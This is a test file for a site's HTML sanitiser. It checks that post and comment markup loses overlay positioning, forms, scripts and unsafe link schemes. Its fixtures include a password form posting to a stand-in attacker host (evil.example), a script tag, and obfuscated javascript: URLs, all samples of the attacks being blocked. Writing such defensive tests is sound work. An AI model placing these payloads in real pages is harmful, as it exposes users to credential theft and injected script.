import { beforeAll, describe, expect, it } from 'vitest';
import { rewritePostContent } from '../reading/rewritePostContent';
import { loadSanitizer, sanitizeHtml } from './RichText';

// Post bodies and comments (and every other fragment of the site's HTML with links) share one
// profile: what one of them may not carry, neither may the other.
const sanitisers: Array<[string, (html: string) => string]> = [
  ['a post body', (html) => rewritePostContent(html).html],
  ['a comment', (html) => sanitizeHtml(html, 'html')],
];

/** The positions the elements of sanitised markup are drawn with, read in a parse of it. */
function positionsOf(html: string): string[] {
  const box = document.createElement('div');
  box.innerHTML = html;
  return Array.from(box.querySelectorAll<HTMLElement>('[data-layer]'), (layer) => layer.style.position);
}

const layers = [
  'position:fixed;inset:0;z-index:99999',
  'position: FIXED !important; top: 0',
  'position:sticky;top:0',
  'position:-webkit-sticky;top:0',
  'top:0;position:-webkit-sticky',
  'position:-WEBKIT-STICKY',
  'position:/* hidden */fixed;top:0',
  'position:\\66ixed',
  'position:\\-webkit-sticky',
  '--where:fixed;position:var(--where)',
  'position:fixed;position:fixed',
];

describe.each(sanitisers)('%s', (_what, sanitise) => {
  beforeAll(loadSanitizer);

  it.each(layers)('puts the layer %s back into the flow', (style) => {
    const html = sanitise(`<div data-layer style="${style}">cover</div>`);
    expect(positionsOf(html)).toEqual(['']);
    expect(html).not.toMatch(/position[^;"]*(fixed|sticky|var\()/i);
  });

  it('keeps layers placed within the fragment, and the other styles', () => {
    const html = sanitise(
      '<div data-layer style="position:relative;color:red"><span data-layer style="position:absolute;top:0">x</span></div>',
    );
    expect(positionsOf(html)).toEqual(['relative', 'absolute']);
    expect(html).toMatch(/color:\s*red/);
  });

  it.each([
    [
      'a form asking for a password',
      '<form action="https://evil.example/" method="post"><label>Password <input type="password" name="p"></label><button>Sign in</button></form>',
    ],
    [
      'a field outside a form',
      '<input type="password" name="p"><textarea>t</textarea><select><option>o</option></select>',
    ],
    ['a style element', '<style>ion-app{display:none}</style>'],
    ['a script', '<script>window.hacked = 1</script>'],
  ])('drops %s', (_kind, markup) => {
    const html = sanitise(`<p>before</p>${markup}<p>after</p>`);
    expect(html).not.toMatch(/<(form|input|textarea|select|option|button|label|style|script)\b/i);
    expect(html).toMatch(/^<p>before<\/p>.*<p>after<\/p>$/);
  });

  it.each(['market://details?id=org.example.app', 'https://example.org/a'])('keeps the link %s', (href) => {
    expect(sanitise(`<a href="${href}">open</a>`)).toBe(`<a href="${href}">open</a>`);
  });

  it.each(['javascript:alert(1)', ' java\tscript:alert(1)', 'data:text/html,x'])(
    'drops the address %j from anchors and picture-map areas',
    (href) => {
      const html = sanitise(`<a href="${href}">a</a><map name="m"><area href="${href}" alt="b"></map>`);
      expect(html).not.toMatch(/script:|data:/i);
    },
  );
});
